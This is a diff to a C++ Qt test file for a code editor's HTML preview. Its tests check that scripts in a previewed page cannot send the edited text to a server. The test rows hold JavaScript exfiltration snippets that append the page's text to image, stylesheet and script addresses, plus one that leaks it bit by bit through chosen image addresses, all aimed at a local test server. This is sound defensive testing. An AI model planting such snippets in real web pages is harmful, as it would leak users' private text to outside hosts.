@@ -7,10 +7,12 @@
 #include "editor/companions/windows/previewview.h"
 #include "editor/core/codeedit.h"
 
+#include "tests/addresslisteners.h"
 #include "tests/codeeditinspector.h"
 #include "tests/editor/editorsettings.h"
 #include "tests/companionwindows/previewpage.h"
 #include "tests/guitest.h"
+#include "tests/reachingpages.h"
 #include "tests/webtest.h"
 
 #include <QImage>
@@ -179,24 +181,37 @@ private Q_SLOTS:
     // What the document's scripts add loads nothing, carrying the text
     // being edited or not: an image made by script, a CSS url() a script
     // sets, a stylesheet or a script it adds, the markup's own image sent
-    // to another address; the image the markup names still shows.
+    // to another address, an address the document names but loads nothing
+    // from (in a comment, its text, a link, a script's text); the image the
+    // markup names still shows.
     void previewScriptsLoadNothing_data()
     {
+        QTest::addColumn<QString>("markup");  // more of the document's body
         QTest::addColumn<QString>("attempt"); // $/: the server's address
-        QTest::newRow("image made by script") << "new Image().src = '$/leak.png?' + text;";
-        QTest::newRow("CSS url() set by script") << "document.body.style.backgroundImage = 'url($/leak.png?' + text + ')';";
-        QTest::newRow("stylesheet added") << "var l = document.createElement('link'); l.rel = 'stylesheet';"
-                                             " l.href = '$/leak.css?' + text; document.head.appendChild(l);";
+        QTest::newRow("image made by script") << "" << "new Image().src = '$/leak.png?' + text;";
+        QTest::newRow("CSS url() set by script")
+            << "" << "document.body.style.backgroundImage = 'url($/leak.png?' + text + ')';";
+        QTest::newRow("stylesheet added") << "" << "var l = document.createElement('link'); l.rel = 'stylesheet';"
+                                                   " l.href = '$/leak.css?' + text; document.head.appendChild(l);";
         QTest::newRow("style element added")
-            << "var s = document.createElement('style'); s.textContent = '@import url($/leak.css?' + text + ');"
-               " p { background: url($/leak.png?' + text + '); }'; document.head.appendChild(s);";
-        QTest::newRow("script added") << "var s = document.createElement('script'); s.src = '$/leak.js?' + text;"
-                                         " document.head.appendChild(s);";
+            << "" << "var s = document.createElement('style'); s.textContent = '@import url($/leak.css?' + text + ');"
+                     " p { background: url($/leak.png?' + text + '); }'; document.head.appendChild(s);";
+        QTest::newRow("script added") << "" << "var s = document.createElement('script'); s.src = '$/leak.js?' + text;"
+                                               " document.head.appendChild(s);";
         QTest::newRow("the markup's image sent elsewhere")
-            << "document.getElementById('moved').src = '$/i.png?' + text;";
+            << "" << "document.getElementById('moved').src = '$/i.png?' + text;";
+        // One address after another, each a bit of the text.
+        QTest::newRow("addresses of a comment")
+            << "<!-- <img src='$/0.png'> <img src='$/1.png'> -->"
+            << "for (var i = 0; i < 8; ++i) new Image().src = '$/' + (text.charCodeAt(0) >> i & 1) + '.png';";
+        QTest::newRow("an address of the text") << "<p>see src=$/t.png</p>" << "new Image().src = '$/t.png';";
+        QTest::newRow("a link's address") << "<a href='$/a.png'>a</a>" << "new Image().src = '$/a.png';";
+        QTest::newRow("an address in a script's text")
+            << "<script>var unused = \"<img src='$/s.png'>\";</script>" << "new Image().src = '$/s.png';";
     }
     void previewScriptsLoadNothing()
     {
+        QFETCH(QString, markup);
         QFETCH(QString, attempt);
         QTemporaryDir site;
         QImage pixel(4, 4, QImage::Format_RGB32);
@@ -207,10 +222,10 @@ private Q_SLOTS:
         const QString base = server.url(QString()).toString();
         const QString text =
             QStringLiteral("<html><head></head><body>\n<p>secret text</p><img id='own' src='$/i.png'><img id='moved' src='$/i.png'>\n"
-                           "<script>\nvar text = encodeURIComponent(document.body.innerText);\n"
-                           "setTimeout(function() { %1 window.tried = true; }, 300);\n"
+                           "%1<script>\nvar text = encodeURIComponent(document.body.innerText);\n"
+                           "setTimeout(function() { %2 window.tried = true; }, 300);\n"
                            "</script></body></html>")
-                .arg(attempt)
+                .arg(markup, attempt)
                 .replace(QLatin1String("$/"), base);
         auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
         m_pane->setEditor(html.get());
@@ -225,6 +240,33 @@ private Q_SLOTS:
         others.removeAll(image);
         QCOMPARE(others, QStringList());
         QCOMPARE(webtest::evaluate(*page, QStringLiteral("document.getElementById('own').naturalWidth")).toInt(), 4);
+    }
+
+    // The text being edited reaches no host, however the document's script
+    // comes by a peer connection: nothing arrives at the listeners on the
+    // loopback address and on the machine's other address by the time its
+    // attempts have ended.
+    void previewReachesNoAddress_data()
+    {
+        QTest::addColumn<QString>("path");
+        for (const char *path : {"frame's load event", "select.add()", "timer race", "worker"})
+            QTest::newRow(path) << path;
+    }
+    void previewReachesNoAddress()
+    {
+        QFETCH(QString, path);
+        webtest::AddressListeners listeners;
+        if (!listeners.requireOtherAddress())
+            return;
+        QVERIFY(listeners.listening());
+        const QString text = listeners.placed(
+            reachingpages::page(path, QStringLiteral("http://@A2:@T2/comment.js")));
+        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
+        m_pane->setEditor(html.get());
+        QTRY_VERIFY_WITH_TIMEOUT(previewtest::helpView(*m_pane->view()), 20000);
+        HTMLView *page = previewtest::helpView(*m_pane->view())->page();
+        const QString arrived = reachingpages::arrivedOnceTried(listeners, *page);
+        QVERIFY2(arrived.isEmpty(), qPrintable(arrived));
     }
 
 private:
